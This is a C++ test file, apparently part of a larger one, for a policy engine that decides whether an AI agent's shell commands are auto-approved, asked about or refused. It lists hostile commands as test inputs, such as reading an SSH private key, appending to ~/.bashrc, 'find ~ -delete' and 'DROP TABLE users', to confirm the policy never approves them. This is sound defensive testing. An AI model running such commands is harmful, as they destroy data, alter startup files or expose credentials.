    const std::vector<std::pair<QStringView, PolicyVerdict>> verbs = {
        {u"auto-approve", PolicyVerdict::autoApprove},
        {u"ask", PolicyVerdict::ask},
        {u"require approval", PolicyVerdict::askWithBiometrics},
        {u"never", PolicyVerdict::autoReject},
    };
    for (const auto& [verbText, verdict] : verbs) {
        const QString verb = verbText.toString();
        for (const char16_t code : kInvisible) {
            const QString c(QChar{code});
            // Warnings name the character by its code, since it cannot be seen in the message:
            // capital hex digits padded to four, so 0x061C gives [U+061C].
            const QString name = u"[U+" + QString::number(code, 16).toUpper().rightJustified(4, u'0') + u']';
            for (const Placement& placement : placements) {
                SCOPED_TRACE(verb.toStdString() + ", " + name.toStdString() + " " + placement.where);
                const Loader::LoadResult read = Loader::parsePolicyFileResult(placement.line(verb, c));
                // Whatever the reading, an approval never fits a plain cargo command.
                for (const PolicyRule& rule : read.rules) {
                    // As literal text the expression needs a slash, which 'cargo build' lacks. As
                    // a pattern it needs the character right after 'cargo', where the command has
                    // a plain space.
                    if (verdict == PolicyVerdict::autoApprove && rule.matcher.commandRegex) {
                        const QRegularExpression expression(*rule.matcher.commandRegex);
                        EXPECT_FALSE(expression.match(u"cargo build"_s).hasMatch());
                    }
                }
                switch (placement.reading) {
                case Reading::literal: {
                    ASSERT_EQ(read.rules.size(), 1);
                    EXPECT_EQ(read.rules[0].verdict, verdict);
                    const QString target = placement.literal(c);
                    EXPECT_EQ(read.rules[0].matcher.commandRegex, literalPattern(target));
                    // A literal refusal still refuses its exact text.
                    EXPECT_TRUE(QRegularExpression(*read.rules[0].matcher.commandRegex)
                                    .match(u"echo " + target + u" done")
                                    .hasMatch());
                    ASSERT_EQ(read.warnings.size(), 1);
                    EXPECT_TRUE(read.warnings[0].contains(u"is read as literal text")) << read.warnings[0].toStdString();
                    EXPECT_TRUE(read.warnings[0].contains(name)) << read.warnings[0].toStdString();
                    break;
                }
                case Reading::pattern:
                    ASSERT_EQ(read.rules.size(), 1);
                    EXPECT_EQ(read.rules[0].matcher.commandRegex, pattern.sliced(1).chopped(1) + c);
                    EXPECT_TRUE(read.warnings.isEmpty()) << read.warnings.join(u" | ").toStdString();
                    break;
                case Reading::none:
                    EXPECT_TRUE(read.rules.isEmpty());
                    // A line that looks like a directive but makes no rule has to be reported, or
                    // a refusal could be lost without notice.
                    ASSERT_EQ(read.warnings.size(), 1);
                    EXPECT_TRUE(read.warnings[0].contains(u"is not read as a rule")) << read.warnings[0].toStdString();
                    EXPECT_TRUE(read.warnings[0].contains(name)) << read.warnings[0].toStdString();
                    break;
                }
            }
        }
    }
    // Before a comment's opener, such a character never brings the rules inside to life.
    for (const char16_t code : kInvisible) {
        const QString c(QChar{code});
        // If the opener counted only at the very start of a line, the second line here would
        // approve everything.
        EXPECT_TRUE(Loader::parsePolicyFile(c + u"<!--\n- auto-approve: /.*/\n-->\n").isEmpty()) << int(code);
    }
}

TEST(PolicyFileInvisibleCharacters, TheSerializerWritesThemInsideTheSlashesAndReadsThemBack)
{
    for (const char16_t code : kInvisible) {
        SCOPED_TRACE(int(code));
        const QString c(QChar{code});
        QList<PolicyRule> kept;
        // The character stands first or last in the pattern, right next to a slash once written,
        // where trimming the text between the slashes would lose it. Two patterns with two
        // verdicts make four rules.
        for (const QString& regex : QStringList{c + uR"(^\s*cargo\b)"_s, uR"(^\s*cargo\b)"_s + c}) {
            PolicyRule::Matcher matcher;
            matcher.commandRegex = regex;
            kept << ruleWith(matcher, PolicyVerdict::autoApprove) << ruleWith(matcher, PolicyVerdict::autoReject);
        }
        // A word target that would read back as other text is not written as an approval.
        PolicyRule::Matcher kind;
        // With the character added the word is no longer the kind 'test', so the line would come
        // back with another matcher than the one the rule holds.
        kind.actionKind = u"test"_s + c;
        const PolicyRule unwritable = ruleWith(kind, PolicyVerdict::autoApprove);

        const PolicySerializer::Serialized written = PolicySerializer::serializeReporting(kept + QList{unwritable});
        EXPECT_EQ(written.leftOut, QList{unwritable});
        // The characters include U+2028, the line separator. It has to stay inside its pattern, so
        // the reader must not take it for a line end as it does with a line feed.
        const Loader::LoadResult back = Loader::parsePolicyFileResult(written.text);
        EXPECT_TRUE(back.warnings.isEmpty()) << back.warnings.join(u" | ").toStdString();
        ASSERT_EQ(back.rules.size(), kept.size());
        for (qsizetype i = 0; i < kept.size(); ++i) {
            EXPECT_EQ(back.rules[i].matcher, kept[i].matcher) << i;
            EXPECT_EQ(back.rules[i].verdict, kept[i].verdict) << i;
        }
    }
}

TEST(PolicyFileTemplates, TextsAndRules)
{
    const std::vector<std::tuple<const QStringView*, qsizetype, qsizetype>> templates = {
        {&PolicyTemplates::conservative, 1021, 14}, {&PolicyTemplates::balanced, 560, 8},
        {&PolicyTemplates::locked, 925, 16}};
    for (const auto& [text, length, count] : templates) {
        EXPECT_EQ(text->size(), length);
        EXPECT_FALSE(text->endsWith(u'\n'));
        const Loader::LoadResult read = Loader::parsePolicyFileResult(text->toString());
        EXPECT_EQ(read.rules.size(), count);
        EXPECT_TRUE(read.warnings.isEmpty()) << read.warnings.join(u" | ").toStdString();
        for (const PolicyRule& rule : read.rules)
            EXPECT_FALSE(rule.hasInvalidPattern()) << rule.label.toStdString();
    }
    const QList<PolicyRule> conservative = Loader::parsePolicyFile(PolicyTemplates::conservative.toString());
    EXPECT_EQ(conservative[8].label, u"policy.md: ask: \"git push\""_s);
    EXPECT_EQ(conservative[8].matcher.commandRegex, u"git push"_s);
    EXPECT_EQ(conservative[6].matcher.actionKind, u"deploy"_s);
    EXPECT_EQ(conservative[6].verdict, PolicyVerdict::askWithBiometrics);
}

// The warnings are not looked at here; the test above already requires that the templates have
// none.
PolicyEngine engineFor(QStringView text)
{
    PolicyEngine engine;
    engine.replaceRules(Loader::parsePolicyFile(text.toString()));
    return engine;
}

TEST(PolicyFileTemplates, ConservativeJudgedByTheEngine)
{
    const PolicyEngine engine = engineFor(PolicyTemplates::conservative);
    const auto verdict = [&](const char* command) {
        // The action kind is derived from the command here and not fixed as 'shell', so rules on a
        // kind can take part in the verdict.
        return engine.evaluate({WorkerID(), ApprovalTriage::commandFamily(t(command)), t(command)}, 0).verdict;
    };
    // These begin like harmless commands but delete, write to a file, run a program or read a
    // private key, through -delete, >>, $(...), --pre or --output. Asking and refusing are both
    // accepted; only an approval fails.
    for (const char* command : {"find ~ -delete", "echo x >> ~/.bashrc", "cat $(python3 -c 'print(1)')",
                                "cat ~/.ssh/id_ed25519", "rg --pre ./x.sh y", "git diff --output=~/.profile"})
        EXPECT_NE(verdict(command), PolicyVerdict::autoApprove) << command;
    EXPECT_EQ(verdict("ls -la"), PolicyVerdict::autoApprove);
    EXPECT_EQ(verdict("git status"), PolicyVerdict::autoApprove);
    EXPECT_EQ(verdict("rm -rf build"), PolicyVerdict::autoReject);
    EXPECT_EQ(verdict("git push origin main"), PolicyVerdict::ask);
    EXPECT_EQ(verdict("sudo ls"), PolicyVerdict::autoReject);

    const PolicyEngine locked = engineFor(PolicyTemplates::locked);
    EXPECT_EQ(locked.evaluate({WorkerID(), u"shell"_s, u"DROP TABLE users"_s}, 0).verdict, PolicyVerdict::autoReject);
    EXPECT_EQ(locked.evaluate({WorkerID(), u"shell"_s, u"kubectl get pods"_s}, 0).verdict, PolicyVerdict::autoApprove);
}

// ---- files ----

class PolicyFileLoading : public ::testing::Test {
protected:
    QString path(const QString& name) const { return m_dir.filePath(name); }
    // The QFile is closed as it goes out of scope, so the bytes are written before the caller uses
    // the path. EXPECT is used because ASSERT needs a function that returns void.
    QString write(const QString& name, const QByteArray& bytes) const
    {
        QFile file(path(name));
        EXPECT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(bytes);
        return path(name);
    }
    // Loads an agents file that must be refused and gives the error's code, after checking that
    // the message ends with the path as passed in. If nothing is thrown the test is marked as
    // failed, so the 'missing' returned last cannot pass for a real one.
    static PolicyFileErrorCode agentsError(const QString& file)
    {
        try {
            (void)Loader::loadAgentsFile(file);
        } catch (const PolicyFileError& error) {
            EXPECT_TRUE(error.message().endsWith(u"No rules were read from " + file + u'.'))
                << error.message().toStdString();
            return error.code();
        }
        ADD_FAILURE() << "read " << file.toStdString();
        return PolicyFileErrorCode::missing;
    }

    // Has to be declared before m_dir, whose initialiser uses it: members are set up in the order
    // of declaration.
    QTemporaryDir m_root;
    // The worker's folder lies one level below the temporary one, so a file placed in m_root is
    // outside the worker's folder but is still removed with the rest.
    QDir m_dir{[this] {
        QDir(m_root.path()).mkpath(u"worker"_s);
        return m_root.filePath(u"worker"_s);
    }()};
};

const QByteArray kAgents = "# Repo\n## Quillmar Policy\n- never: /rm -rf/\n- allow: reads\n";

TEST_F(PolicyFileLoading, ReadsRegularFilesAndLinksInsideTheFolder)
{
    const QString agents = write(u"AGENTS.md"_s, kAgents);
    const Loader::LoadResult read = Loader::loadAgentsFile(agents);
    ASSERT_EQ(read.rules.size(), 1);
    EXPECT_EQ(read.rules[0].label, u"AGENTS.md: never: /rm -rf/"_s);
    EXPECT_EQ(read.warnings.size(), 1);

    QDir(m_dir).mkpath(u"docs"_s);
    write(u"docs/rules.md"_s, kAgents);
    ASSERT_TRUE(QFile::link(path(u"docs/rules.md"_s), path(u"LINKED.md"_s)));
    EXPECT_EQ(Loader::loadAgentsFile(path(u"LINKED.md"_s)), read);

    const QString policy = write(u"policy.md"_s, PolicyTemplates::balanced.toUtf8());
    EXPECT_EQ(Loader::loadPolicyFile(policy).rules.size(), 8);
    // The user's own policy file may be a link anywhere (a dotfiles folder).
    ASSERT_TRUE(QFile::link(policy, m_root.filePath(u"policy-link.md"_s)));
    EXPECT_EQ(Loader::loadPolicyFile(m_root.filePath(u"policy-link.md"_s)).rules.size(), 8);
}

TEST_F(PolicyFileLoading, BadFilesGiveAnErrorAndNoRules)
{
    EXPECT_EQ(agentsError(path(u"AGENTS.md"_s)), PolicyFileErrorCode::missing);

    // The bytes 0xFF and 0xFE do not occur in UTF-8. The good rule in front of them is not kept
    // either: the whole file is refused.
    write(u"bad.md"_s, "## Quillmar Policy\n- never: /x/\n- never: \xff\xfe\n");
    EXPECT_EQ(agentsError(path(u"bad.md"_s)), PolicyFileErrorCode::notUtf8);
    EXPECT_THROW((void)Loader::loadPolicyFile(path(u"bad.md"_s)), PolicyFileError);

    // A FIFO named AGENTS.md: refused at once, without waiting for a writer.
    ASSERT_EQ(::mkfifo(QFile::encodeName(path(u"AGENTS.md"_s)).constData(), 0600), 0);
    // Opening a FIFO for reading normally waits until something opens it for writing, so a loader
    // that simply opened the path would hang here.
    EXPECT_EQ(agentsError(path(u"AGENTS.md"_s)), PolicyFileErrorCode::notRegularFile);
    EXPECT_THROW((void)Loader::loadPolicyFile(path(u"AGENTS.md"_s)), PolicyFileError);
    ASSERT_TRUE(QFile::link(path(u"AGENTS.md"_s), path(u"to-fifo.md"_s)));
    EXPECT_EQ(agentsError(path(u"to-fifo.md"_s)), PolicyFileErrorCode::notRegularFile);

    QDir(m_dir).mkpath(u"folder.md"_s);
    EXPECT_EQ(agentsError(path(u"folder.md"_s)), PolicyFileErrorCode::notRegularFile);

    // Links out of the worker's folder, to a real file and to nothing.
    QFile outside(m_root.filePath(u"outside.md"_s));
    ASSERT_TRUE(outside.open(QIODevice::WriteOnly));
    outside.write(kAgents);
    outside.close();
    ASSERT_TRUE(QFile::link(outside.fileName(), path(u"out.md"_s)));
    EXPECT_EQ(agentsError(path(u"out.md"_s)), PolicyFileErrorCode::outsideFolder);
    // The target gone.md would lie inside the worker's folder, so the answer is 'missing' and not
    // 'outsideFolder'.
    ASSERT_TRUE(QFile::link(path(u"gone.md"_s), path(u"dangling.md"_s)));
    EXPECT_EQ(agentsError(path(u"dangling.md"_s)), PolicyFileErrorCode::missing);

    // 2 MiB of valid directives.
    QByteArray big = kAgents;
    // The padding is made of valid directives, so nothing but the size can be the reason for the
    // error.
    while (big.size() < 2 * 1024 * 1024)
        big += "- never: /padding/\n";
    write(u"big.md"_s, big);
    EXPECT_EQ(agentsError(path(u"big.md"_s)), PolicyFileErrorCode::tooLarge);
    // Line breaks fill the file up to exactly maxAgentsFileBytes, which is still allowed. They add
    // no rule, so the count stays at 1.
    write(u"limit.md"_s, kAgents + QByteArray(int(Loader::maxAgentsFileBytes) - kAgents.size(), '\n'));
    EXPECT_EQ(Loader::loadAgentsFile(path(u"limit.md"_s)).rules.size(), 1);
}

TEST_F(PolicyFileLoading, UnreadableFile)
{
    if (::geteuid() == 0)
        GTEST_SKIP() << "running as root, which reads a file of mode 000 all the same";
    const QString agents = write(u"AGENTS.md"_s, kAgents);
    // Mode 0 takes reading away from the owner as well. The temporary folder can still be removed,
    // since deleting a file depends on the rights of its folder.
    ASSERT_EQ(::chmod(QFile::encodeName(agents).constData(), 0), 0);
    EXPECT_EQ(agentsError(agents), PolicyFileErrorCode::unreadable);
}

} // namespace
